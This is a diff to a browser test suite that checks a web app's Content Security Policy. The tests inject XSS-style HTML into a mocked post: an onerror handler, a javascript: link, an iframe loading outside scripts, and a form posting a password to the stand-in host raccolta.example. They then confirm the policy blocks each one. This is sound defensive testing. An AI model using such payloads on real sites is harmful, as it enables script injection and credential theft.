@@ -3,7 +3,7 @@
 // endpoint included), and a script that outside HTML smuggles past a failed sanitizer is
 // refused by the policy alone.
 import { describe, expect, it } from 'vitest';
-import { contentSecurityPolicy } from '../../src/app/build/csp';
+import { contentSecurityPolicy, contentSecurityPolicyHeader } from '../../src/app/build/csp';
 import { readSettings } from '../../src/app/settings-schema';
 import {
   consoleLines,
@@ -79,14 +79,18 @@ interface DemoPost {
 describe.skipIf(!demo)('content security policy', () => {
   it('is the one derived from the settings, in the built page before any script', async () => {
     const page = await openApp('default');
-    const expected = contentSecurityPolicy(
-      readSettings({
-        VITE_API: demo!.api,
-        VITE_SITE: demo!.site,
-        VITE_MAIL_ENDPOINT: demo!.mailEndpoint,
-        VITE_MAP_SCRIPT: `${staticOrigin.replace('127.0.0.1', 'localhost')}/fixtures/fake-maps.js`,
-      }),
-    );
+    const settings = readSettings({
+      VITE_API: demo!.api,
+      VITE_SITE: demo!.site,
+      VITE_MAIL_ENDPOINT: demo!.mailEndpoint,
+      VITE_MAP_SCRIPT: `${staticOrigin.replace('127.0.0.1', 'localhost')}/fixtures/fake-maps.js`,
+      VITE_MEDIA: `${demo!.origin}/media/`,
+    });
+    const expected = contentSecurityPolicy(settings);
+    // Beside the page, the header form for the web host to send, with what a tag cannot carry.
+    const header = await (await fetch(`${staticOrigin}/default/content-security-policy.txt`)).text();
+    expect(header).toBe(`${contentSecurityPolicyHeader(settings)}\n`);
+    expect(header).toContain("frame-ancestors 'none'");
     const first = await page.evaluate(() => {
       const head = document.head.children;
       return {
@@ -198,9 +202,9 @@ const HOSTILE =
   `<img src="data:," alt="" onerror="window.__ran.push('onerror')">` +
   `<p><a id="hostile-link" href="javascript:window.__ran.push('link')">Apri</a></p>`;
 
-async function hostilePost(context: BrowserContext): Promise<number> {
+async function hostilePost(context: BrowserContext, content = HOSTILE): Promise<number> {
   const reply = await serverReply('get_posts/', 'page=1&post_type=post&posts_per_page=3');
-  const post = { ...(reply.posts as DemoPost[])[0]!, content: HOSTILE, excerpt: HOSTILE };
+  const post = { ...(reply.posts as DemoPost[])[0]!, content, excerpt: content };
   await control({
     action: 'rule',
     path: 'get_posts/',
@@ -258,5 +262,49 @@ describe.skipIf(!demo)('scripts in outside HTML, with the sanitizer bypassed', (
     // The javascript: link stays dead even so: the body's click handler follows only the
     // link rule's addresses, a second line of its own behind the sanitizer.
     await expect.poll(async () => new Set(await ran(page))).toEqual(new Set(['onerror', 'script']));
+  });
+
+  it('a smuggled frame loads scripts only from the map provider’s own hosts, and no form posts', async () => {
+    const context = await newContext();
+    await watchPolicy(context);
+    const asked: string[] = [];
+    // Scripts kept on Google's hosts, answered here: each says which host it came from.
+    await context.route(/^https:\/\/[a-z]+\.(gstatic|googleapis)\.com\//, (route) => {
+      asked.push(new URL(route.request().url()).host);
+      return route.fulfill({
+        contentType: 'text/javascript',
+        body: 'parent.__ran.push(new URL(document.currentScript.src).host)',
+      });
+    });
+    await context.route('https://raccolta.example/**', (route) => {
+      asked.push('raccolta.example');
+      return route.fulfill({ contentType: 'text/html', body: 'preso' });
+    });
+    const frame =
+      '<script src=&quot;https://www.gstatic.com/x.js&quot;></script>' +
+      '<script src=&quot;https://storage.googleapis.com/x.js&quot;></script>' +
+      '<script src=&quot;https://maps.gstatic.com/x.js&quot;></script>';
+    await hostilePost(
+      context,
+      '<p>Testo dell&#8217;articolo.</p>' +
+        `<iframe id="hostile-frame" srcdoc="${frame}"></iframe>` +
+        '<form id="hostile-form" method="post" action="https://raccolta.example/">' +
+        '<input name="password" value="segreto"></form>',
+    );
+    const page = await openApp('no-sanitizer', '#/app/home', { context });
+    await activeScreen(page).locator('.post-card').first().getByRole('link', { name: 'Comment' }).click();
+    await expectTitle(page, 'Article');
+    const body = activeScreen(page).locator('[data-body]');
+    await expect.poll(() => body.innerText()).toContain('Testo dell’articolo.');
+    expect(await body.locator('iframe[srcdoc]').count()).toBe(1);
+    // The frame (in the feed card's excerpt too) runs what its policy lets through: the map
+    // provider's own host only.
+    await expect.poll(async () => new Set(await ran(page))).toEqual(new Set(['maps.gstatic.com']));
+    await body.locator('#hostile-form').evaluate((form) => (form as HTMLFormElement).requestSubmit());
+    await expect.poll(async () => (await violations(page)).map((v) => v.directive)).toContain('form-action');
+    expect(new Set(asked)).toEqual(new Set(['maps.gstatic.com']));
+    // The page stayed where it was.
+    expect(page.url().startsWith(staticOrigin)).toBe(true);
+    await expectTitle(page, 'Article');
   });
 });
